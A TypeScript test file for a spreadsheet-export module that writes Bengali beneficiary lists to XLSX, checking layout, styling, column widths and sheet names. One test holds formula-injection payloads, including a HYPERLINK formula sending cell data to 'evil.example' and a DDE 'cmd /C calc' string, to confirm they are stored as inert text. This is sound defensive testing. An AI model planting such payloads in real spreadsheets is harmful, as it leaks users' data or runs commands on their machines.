import ExcelJS from 'exceljs';
import { Color } from '../theme/color';
import { UiBranding } from '../uiConfig/uiConfig';
import {
  buildLocalSpreadsheet,
  columnWidthFor,
  firstDataRow,
  informationLine,
  spreadsheetJob,
  worksheetNameFor,
  writeSpreadsheet,
  writeSpreadsheetJob,
  type LocalSpreadsheetInput,
  type LocalSpreadsheetSetting,
} from './localSpreadsheet';
import { withWorkersRefused } from '../../test/refusedWorkers';

const setting: LocalSpreadsheetSetting = {
  navy: Color.hex('#082D59'),
  navyDeep: Color.hex('#03254C'),
  branding: new UiBranding({}),
  now: new Date(2025, 2, 5, 14, 7),
};

async function sheetOf(bytes: Uint8Array) {
  const workbook = new ExcelJS.Workbook();
  await workbook.xlsx.load(new Uint8Array(bytes).buffer);
  expect(workbook.worksheets).toHaveLength(1);
  return workbook.worksheets[0];
}

async function reopen(input: LocalSpreadsheetInput, overrides: Partial<LocalSpreadsheetSetting> = {}) {
  return sheetOf(await buildLocalSpreadsheet(input, { ...setting, ...overrides }));
}

const headers = ['ক্রম', 'নাম', 'ঠিকানা', 'পরিমাণ'];
const rows = Array.from({ length: 200 }, (_, i) => [i + 1, `মোঃ করিম ${i + 1}`, 'ডেমোপুর, পিরোজপুর', i % 7 === 0 ? null : `${i * 10} টাকা`]);

describe('local spreadsheet', () => {
  it('writes 200 Bengali rows that read back as the same text cells below the banner and header rows', async () => {
    const sheet = await reopen({ headers, rows, sheetName: 'ভাতাভোগী তালিকা', title: 'ভাতাভোগী তালিকা ২০২৫', subtitle: '  ওয়ার্ড ৩ ' });
    expect(sheet.name).toBe('ভাতাভোগী তালিকা');
    expect(sheet.getCell(1, 1).value).toBe('ওলভেন জেরিথ');
    expect(sheet.getCell(2, 1).value).toBe('ভাতাভোগী তালিকা ২০২৫');
    expect(sheet.getCell(3, 1).value).toBe('প্রস্তুতের তারিখ: 05/03/2025 14:07   •   মোট: 200   •   ওয়ার্ড ৩');
    expect(sheet.getRow(4).cellCount).toBe(0);
    expect(sheet.getRow(5).values).toEqual([undefined, ...headers]);
    rows.forEach((row, i) => {
      const cells = headers.map((_, j) => sheet.getCell(firstDataRow + i, j + 1).value);
      expect(cells).toEqual(row.map((value) => (value === null ? '' : String(value))));
    });
    expect(sheet.getCell(firstDataRow, 1).type).toBe(ExcelJS.ValueType.String);
    expect(sheet.model.merges).toEqual(expect.arrayContaining(['A1:D1', 'A2:D2', 'A3:D3']));
  });

  // A typed workbook keeps each text as a shared string: a spreadsheet never reads one as a formula, so the texts stay
  // as the server sent them (no apostrophe, which would show in the cell).
  it.each(['=HYPERLINK("https://evil.example/?"&A1,"দেখুন")', "+cmd|' /C calc'!A0", '-2+3', '@SUM(A1)', '\t=1'])(
    'writes the server text %j as a text cell, never a formula',
    async (text) => {
      const sheet = await reopen({ headers: ['নাম'], rows: [[text]], sheetName: 'S', title: text, subtitle: text });
      for (const row of [2, firstDataRow]) {
        const cell = sheet.getCell(row, 1);
        expect([cell.type, cell.value, cell.formula]).toEqual([ExcelJS.ValueType.String, text, undefined]);
      }
    },
  );

  it('writes pasted line and page separators as spaces and leaves control characters out, so no words run together', async () => {
    const text = 'নাম\u000Bপিতা\u2028মাতা\u000C\u0007শেষ';
    const sheet = await reopen({ headers: ['নাম'], rows: [[text]], sheetName: 'S', title: text });
    expect([2, firstDataRow].map((row) => sheet.getCell(row, 1).value)).toEqual(['নাম পিতা মাতা শেষ', 'নাম পিতা মাতা শেষ']);
  });

  // A text of nothing but control characters is blank once they are left out.
  it.each([
    ['blank', '   '],
    ['only control characters', '\u0007\u0001\u000B'],
  ])('a title and subtitle with nothing to show (%s) give the sheet name and no subtitle', async (_case, text) => {
    const sheet = await reopen({ headers: ['নাম'], rows: [['ক']], sheetName: 'ভাতাভোগী', title: text, subtitle: text });
    expect([2, 3].map((row) => sheet.getCell(row, 1).value)).toEqual(['ভাতাভোগী', 'প্রস্তুতের তারিখ: 05/03/2025 14:07   •   মোট: 1']);
  });

  it('writes the same workbook from the plain data a worker is handed as on the page', async () => {
    const input = {
      headers: ['নাম', 'তারিখ', 'অন্য'],
      rows: [
        ['করিম', new Date(2025, 0, 2, 3, 4), { kind: 'x' }],
        [null, 7.5, true],
      ],
      sheetName: 'S',
      title: 'তালিকা',
    };
    const own = { ...setting, branding: new UiBranding({ app_name: 'ডেমো অ্যাপ' }) };
    // What postMessage does to it: class instances arrive as plain data.
    const [page, worker] = await Promise.all([
      writeSpreadsheet(input, own).then(sheetOf),
      writeSpreadsheetJob(structuredClone(spreadsheetJob(input, own))).then(sheetOf),
    ]);
    // Every row's cells with their values and styles (the model's typings leave the rows out).
    const cells = (sheet: typeof page) => (sheet.model as unknown as { rows: unknown }).rows;
    expect(cells(worker)).toEqual(cells(page));
    expect(worker.getCell(1, 1).value).toBe('ডেমো অ্যাপ');
    expect(worker.getCell(firstDataRow, 2).value).toBe('02/01/2025 03:04');
  });

  it('writes the workbook on the page when its worker cannot start', async () => {
    vi.spyOn(console, 'debug').mockImplementation(() => {});
    const sheet = await withWorkersRefused(() => reopen({ headers: ['নাম'], rows: [['করিম']], sheetName: 'S' }));
    expect(sheet.getCell(firstDataRow, 1).value).toBe('করিম');
    vi.restoreAllMocks();
  });

  it('styles the banner, header and striped data rows', async () => {
    const sheet = await reopen({
      headers: ['নাম', 'ফোন'],
      rows: [
        ['ক', '1'],
        ['খ', '2'],
      ],
      sheetName: 'S',
    });
    const fill = (row: number) => {
      const value = sheet.getCell(row, 1).fill;
      return value?.type === 'pattern' ? value.fgColor?.argb : undefined;
    };
    expect(fill(1)).toBe('FF082D59');
    expect(sheet.getCell(1, 1).font?.color?.argb).toBe('FFFFFFFF');
    expect(fill(2)).toBe('FFEBEEF2');
    expect(fill(5)).toBe('FF082D59');
    expect(sheet.getCell(5, 1).alignment?.wrapText).toBe(true);
    expect([fill(6), fill(7)]).toEqual([undefined, 'FFF6F8FA']);
    expect(sheet.getCell(6, 2).border?.left?.color?.argb).toBe('FFD5DCE4');
    expect(sheet.getCell(2, 1).value).toBe('S');
  });

  it('with one heading and no rows: single banner cells, the count 0 and the app name of the branding', async () => {
    const sheet = await reopen(
      { headers: ['নাম'], rows: [], sheetName: 'Report' },
      { branding: new UiBranding({ app_name: 'নাগরিক সেবা' }) },
    );
    expect(sheet.model.merges).toEqual([]);
    expect(sheet.getCell(1, 1).value).toBe('নাগরিক সেবা');
    expect(String(sheet.getCell(3, 1).value)).toContain('মোট: 0');
    expect(sheet.rowCount).toBe(5);
  });

  it('fits heading columns to their longest text and writes values beyond the last heading', async () => {
    const sheet = await reopen({
      headers: ['নাম', 'ক', 'খ'],
      rows: [['ক'.repeat(40), 'x', 'y'.repeat(200), 'extra']],
      sheetName: 'S',
    });
    expect([1, 2, 3].map((j) => sheet.getColumn(j).width)).toEqual([52, 20, 110]);
    expect(sheet.getCell(firstDataRow, 4).value).toBe('extra');
    expect(sheet.getColumn(4).width).toBeUndefined();
  });

  it.each([
    [3, 20],
    [40, 52],
    [200, 110],
  ])('column width for %i characters is %d', (n, width) => {
    expect(columnWidthFor(n)).toBe(width);
  });

  it('leaves a blank subtitle out of the information line', () => {
    expect(informationLine(setting.now, 3, '   ')).toBe('প্রস্তুতের তারিখ: 05/03/2025 14:07   •   মোট: 3');
  });
});

describe('worksheetNameFor', () => {
  it.each([
    ['Report: 2024/25 [final]', 'Report  2024 25  final'],
    ['বাজেট ২০২৪/২৫', 'বাজেট ২০২৪ ২৫'],
    ['', 'Report'],
    [' ?*: ', 'Report'],
    ['abcdefghijklmnopqrstuvwxyz0123456789ABCD', 'abcdefghijklmnopqrstuvwxyz01234'],
  ])('%j gives %j', (title, name) => {
    expect(worksheetNameFor(title)).toBe(name);
  });

  it('gives names the workbook accepts', async () => {
    const sheet = await reopen({ headers: ['ক'], rows: [['১']], sheetName: worksheetNameFor('প্রকল্প ২০২৪/২৫: [চূড়ান্ত]') });
    expect(sheet.name).toBe('প্রকল্প ২০২৪ ২৫   চূড়ান্ত');
  });
});
